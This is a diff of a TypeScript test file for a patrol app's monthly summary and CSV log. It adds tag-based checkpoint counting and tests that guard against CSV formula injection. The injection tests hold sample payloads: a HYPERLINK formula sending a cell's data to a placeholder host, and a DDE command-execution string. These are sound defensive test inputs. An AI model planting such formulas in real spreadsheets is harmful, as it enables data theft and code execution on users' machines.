@@ -1,11 +1,11 @@
 import { parse } from 'csv-parse/sync';
 import { describe, expect, it } from 'vitest';
 import { buildCsvLog, buildMonthlySummary, CSV_HEADER, cutSummary, previousMonth } from './monthlyReport';
-import { checkIn, incident, minutes, rejected } from './testing/fixtures';
+import { checkIn, checkpoint, incident, minutes, rejected } from './testing/fixtures';
 
 const W = '\u26A0\uFE0F';
 const feb = (d: number, h = 10, m = 0, s = 0) => new Date(2025, 1, d, h, m, s);
-const base = { site: 'Villa', year: 2025, month: 2, checkpointNames: ['Gate', 'Yard'], checkIns: [], incidents: [], rejected: [], note: 'Monthly auto report' };
+const base = { site: 'Villa', year: 2025, month: 2, checkpoints: [checkpoint('Gate', '04:A1'), checkpoint('Yard', '04:B2')], checkIns: [], incidents: [], rejected: [], note: 'Monthly auto report' };
 const closing = '(Monthly auto report — full report with photos in the attached PDF, data in the CSV)';
 
 describe('buildMonthlySummary', () => {
@@ -30,7 +30,7 @@ describe('buildMonthlySummary', () => {
   it('one empty line between sections, also when the warnings between them are left out', () => {
     const text = buildMonthlySummary({
       ...base,
-      checkpointNames: ['Gate'],
+      checkpoints: [{ tag_id: '04:A1', name: 'Gate' }],
       checkIns: [checkIn(feb(3), { checkpoint_name: 'Gate', photo_required: true, photo_path: '/x.jpg' })],
       incidents: [incident(feb(4))],
     });
@@ -38,14 +38,29 @@ describe('buildMonthlySummary', () => {
     expect(text).toContain('• Anna: 1\n\n📷 Photo proofs: 1 taken of 1 required\n\n🚨 Incidents reported: 1\n');
   });
 
-  it('counts a renamed checkpoint under its old name after the others', () => {
+  it('counts by tag: a renamed checkpoint under its new name, a deleted one under its logged name after the others', () => {
     const text = buildMonthlySummary({
       ...base,
-      checkpointNames: ['Main gate', 'Yard'],
-      checkIns: [checkIn(feb(3), { checkpoint_name: 'Yard' }), checkIn(feb(2), { checkpoint_name: 'Gate' }), checkIn(feb(1), { known: false, guard_name: 'Ben', gps_status: 'mock' })],
+      checkpoints: [checkpoint('Main gate', '04:A1'), checkpoint('Yard', '04:B2'), checkpoint('Pool', '04:C3')],
+      checkIns: [
+        checkIn(feb(4), { checkpoint_name: 'Shed', tag_id: '04:D4' }),
+        checkIn(feb(3), { checkpoint_name: 'Yard', tag_id: '04:B2' }),
+        checkIn(feb(2), { checkpoint_name: 'Gate', tag_id: '04:A1' }),
+        checkIn(feb(1), { known: false, guard_name: 'Ben', gps_status: 'mock', tag_id: '99:01' }),
+      ],
     });
-    expect(text).toContain('📍 Check-ins per checkpoint:\n• Main gate: 0\n• Yard: 1\n• Gate: 1\n\n👮 Check-ins per guard:\n• Anna: 2\n• Ben: 1\n\n');
-    expect(text).toContain(`${W} Not patrolled this month: Main gate\n${W} Unregistered tag scans: 1\n${W} Check-ins away from the checkpoint (GPS): 1\n`);
+    expect(text).toContain('📍 Check-ins per checkpoint:\n• Main gate: 1\n• Yard: 1\n• Pool: 0\n• Shed: 1\n\n👮 Check-ins per guard:\n• Anna: 3\n• Ben: 1\n\n');
+    expect(text).toContain(`${W} Not patrolled this month: Pool\n${W} Unregistered tag scans: 1\n${W} Check-ins away from the checkpoint (GPS): 1\n`);
+  });
+
+  it('two checkpoints of one name keep their own counts, so an unvisited one still shows', () => {
+    const text = buildMonthlySummary({
+      ...base,
+      checkpoints: [checkpoint('Gate', '04:A1'), checkpoint('Gate', '04:B2')],
+      checkIns: [checkIn(feb(3), { checkpoint_name: 'Gate', tag_id: '04:A1' })],
+    });
+    expect(text).toContain('• Gate: 1\n• Gate: 0\n');
+    expect(text).toContain(`${W} Not patrolled this month: Gate\n`);
   });
 
   it.each([
@@ -84,7 +99,7 @@ describe('buildMonthlySummary', () => {
     expect(cutSummary('a'.repeat(4001))).toBe(`${'a'.repeat(3990)}…`);
     // Never half an emoji.
     expect(cutSummary(`${'a'.repeat(3989)}📋${'b'.repeat(20)}`)).toBe(`${'a'.repeat(3989)}…`);
-    const long = buildMonthlySummary({ ...base, checkpointNames: Array.from({ length: 400 }, (_, i) => `Checkpoint number ${i}`) });
+    const long = buildMonthlySummary({ ...base, checkpoints: Array.from({ length: 400 }, (_, i) => checkpoint(`Checkpoint number ${i}`, `T${i}`)) });
     expect(long).toHaveLength(3991);
     expect(long.endsWith('…')).toBe(true);
   });
@@ -142,5 +157,36 @@ describe('buildCsvLog', () => {
   ])('a rejected row for %s', (reason, distance, status, gps, metres) => {
     const { rows } = read(buildCsvLog([], [], [rejected(feb(1), { reason, distance_m: distance })]));
     expect(rows[1].slice(5, 10)).toEqual([status, '', gps, metres, 'https://maps.google.com/?q=3.100000,101.500000']);
+  });
+});
+
+describe('buildCsvLog cells a spreadsheet could run', () => {
+  const rows = (bytes: Uint8Array) => parse(new TextDecoder().decode(bytes.slice(3))) as string[][];
+
+  it('puts an apostrophe before a location that reads as a formula', () => {
+    const link = '=HYPERLINK("https://x.example/?d="&B2,"Gate")';
+    const [, row] = rows(buildCsvLog([], [incident(feb(2), { location: link, description: '' })], []));
+    expect(row[3]).toBe(`'${link}`);
+  });
+
+  it.each(['=cmd|/C calc!A0', '+1+1', '-2+3', '@SUM(A1)', '\tx', '\rx'])('text starting like %j is kept as text in every typed column', (typed) => {
+    const [, checkInRow, rejectedRow, incidentRow] = rows(
+      buildCsvLog(
+        [checkIn(feb(1, 8), { checkpoint_name: typed, guard_name: typed, distance_m: -3, lat: -3.5, lng: -60.25 })],
+        [incident(feb(1, 10), { location: typed, guard_name: typed, description: typed })],
+        [rejected(feb(1, 9), { checkpoint_name: typed, guard_name: typed })],
+      ),
+    );
+    for (const row of [checkInRow, rejectedRow]) expect(row.slice(3, 5)).toEqual([`'${typed}`, `'${typed}`]);
+    expect([incidentRow[3], incidentRow[4], incidentRow[10]]).toEqual([`'${typed}`, `'${typed}`, `'${typed}`]);
+    // Numbers, dates and map links are the app's own and stay as they are.
+    expect(checkInRow.slice(1, 3)).toEqual(['2025-02-01', '08:00:00']);
+    expect(checkInRow[8]).toBe('-3');
+    expect(checkInRow[9]).toBe('https://maps.google.com/?q=-3.500000,-60.250000');
+  });
+
+  it('leaves ordinary text and inner formula characters alone', () => {
+    const [, row] = rows(buildCsvLog([checkIn(feb(1), { checkpoint_name: 'Gate = north - 2', guard_name: "O'Neil" })], [], []));
+    expect(row.slice(3, 5)).toEqual(['Gate = north - 2', "O'Neil"]);
   });
 });
